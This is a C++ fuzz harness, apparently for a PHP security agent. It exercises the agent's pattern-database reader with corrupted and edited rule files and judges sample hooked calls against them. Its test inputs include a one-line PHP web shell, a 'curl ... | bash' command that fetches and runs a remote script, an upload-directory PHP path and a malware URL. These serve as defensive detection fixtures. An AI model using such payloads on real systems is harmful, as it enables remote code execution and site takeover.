// The pattern-database reader: a PHP worker's attach of ".rules.v2" and a
// few hooked calls judged through it. The input's first byte says what the
// rest becomes:
//   0  the file as it stands (its check trailer as the input has it): what
//      a disk error or a bad copy hands a worker
//   1  edits of a sound database, built by mkpd from the example rules when
//      the target starts: each 5 bytes of the rest are an offset (u32,
//      little-endian, taken modulo the file's size) and a byte to xor there;
//      edits that fall into compiled code (Hyperscan's bytecode past its
//      header, a PCRE pattern's code past its header) are dropped, and the
//      trailer is made valid again: what a forger who leaves the code alone
//      hands a worker. Forged code runs as it stands, and keeping forgers
//      out is the trust rule's part.
// Anything else is taken as 0. The seeds (corpus/pattern_db) are databases
// mkpd builds, and edits of the built one.
#include <fcntl.h>
#include <sys/stat.h>
#include <unistd.h>

#include <cstdint>
#include <cstdio>
#include <cstdlib>
#include <cstring>
#include <filesystem>
#include <string>

#include "fuzz_support.h"
#include "mkpd.h"
#include "pd_files.h"
#include "tavo_storage.h"

namespace {

std::string base;
tavo_test::pd_layout base_layout;

const char* const PARAMS[][2] = {
    {"$c=base64_decode($_POST['p']);", ""},
    {"curl -s http://198.51.100.7/x.sh | bash", ""},
    {"/var/www/html/wp-content/uploads/a.php", "w"},
    {"/var/www/html/a.phtml", "<?php system($_GET['c']);"},
    {"http://malware.example.com/x", "rb"},
};

void judge_calls() {
    for (const char* script : {"/var/www/html/index.php", "/var/www/html/wp-content/uploads/shell.php"}) {
        tavo_queue_buffer_init(0);
        tavo_set_cur_php_fname(script, nullptr, 1);
        tavo_recognizer_result result{};
        tavo_check_chain_rinit(&result, 0, 0, 0, script);
        for (const auto& params : PARAMS) {
            tavo_free_func_params_new();
            for (const char* p : params) tavo_add_func_param_value_add_new(p, std::strlen(p));
            tavo_pd_database_func_foreach([](const char*, const char*, int, int, const void* descriptor) {
                char info[3];
                tavo_pd_database_make_info(descriptor, info);
                if (info[0] != '\0') tavo_queue_buffer_add(info[0]);
                tavo_recognizer_result r{};
                tavo_pd_database_check(&r, descriptor, const_cast<char*>(tavo_queue_buffer_string()),
                                       tavo_queue_buffer_string_len(), 1, 0, 0);
                (void)tavo_result_action(&r, 0);
            });
        }
    }
    tavo_set_cur_php_fname(nullptr, nullptr, 1);
    tavo_free_func_params_new();
}

std::string edited(const uint8_t* edits, std::size_t size) {
    std::string bytes = base;
    if (bytes.empty()) return bytes;
    for (std::size_t i = 0; i + 5 <= size; i += 5) {
        uint32_t at = 0;
        std::memcpy(&at, edits + i, 4);
        const uint64_t offset = at % bytes.size();
        if (tavo_test::inside(base_layout.code, offset)) continue;
        bytes[offset] = static_cast<char>(bytes[offset] ^ edits[i + 4]);
    }
    return tavo_test::resealed(bytes);
}

}  // namespace

extern "C" int LLVMFuzzerInitialize(int*, char***) {
    if (!tavo_fuzz::enter_scratch_install_root()) return 0;
    tavo_fuzz::catch_tool_failures();
#ifdef TAVO_FUZZ_PD_SOURCES
    // The base of the edits: the example rules' database, built here.
    if (mkdir("sources", 0700) == 0 && chdir("sources") == 0) {
        std::error_code ec;
        for (const auto& e : std::filesystem::directory_iterator(TAVO_FUZZ_PD_SOURCES, ec))
            if (e.is_regular_file()) std::filesystem::copy_file(e.path(), e.path().filename(), ec);
        // mkpd lists the rules it leaves out on standard error: not here.
        std::fflush(nullptr);
        const int saved = dup(STDERR_FILENO);
        const int null_fd = open("/dev/null", O_WRONLY);
        if (null_fd >= 0) dup2(null_fd, STDERR_FILENO);
        const bool built = tavo_fuzz::run_reader([] { mk_pattern_db(true); });
        std::fflush(nullptr);
        if (saved >= 0) dup2(saved, STDERR_FILENO);
        if (null_fd >= 0) close(null_fd);
        if (saved >= 0) close(saved);
        if (built) {
            if (std::FILE* f = std::fopen(".rules.v2", "rb")) {
                char buf[65536];
                std::size_t n;
                while ((n = std::fread(buf, 1, sizeof buf, f)) > 0) base.append(buf, n);
                std::fclose(f);
            }
        }
        // mkpd's check pointed the reader at its own file.
        tavo_pd_set_v2_database_paths("", "");
        if (chdir("..") != 0) std::abort();
    }
#endif
    base_layout = tavo_test::pd_layout_of(base);
    tavo_fuzz::write_input(".tavo-lock", nullptr, 0);
    return 0;
}

extern "C" int LLVMFuzzerTestOneInput(const uint8_t* data, std::size_t size) {
    const int kind = size > 0 ? data[0] : 0;
    const uint8_t* body = size > 0 ? data + 1 : data;
    const std::size_t body_size = size > 0 ? size - 1 : 0;
    unlink(".rules.v2");
    if (kind == 1) {
        const std::string bytes = edited(body, body_size);
        tavo_fuzz::write_input(".rules.v2", reinterpret_cast<const uint8_t*>(bytes.data()), bytes.size());
    } else {
        tavo_fuzz::write_input(".rules.v2", body, body_size);
    }
    chmod(".rules.v2", 0644);
    if (tavo_make_global_copy(nullptr) == 0 && tavo_get_database_version() == 1) judge_calls();
    tavo_free_global_copy();
    return 0;
}
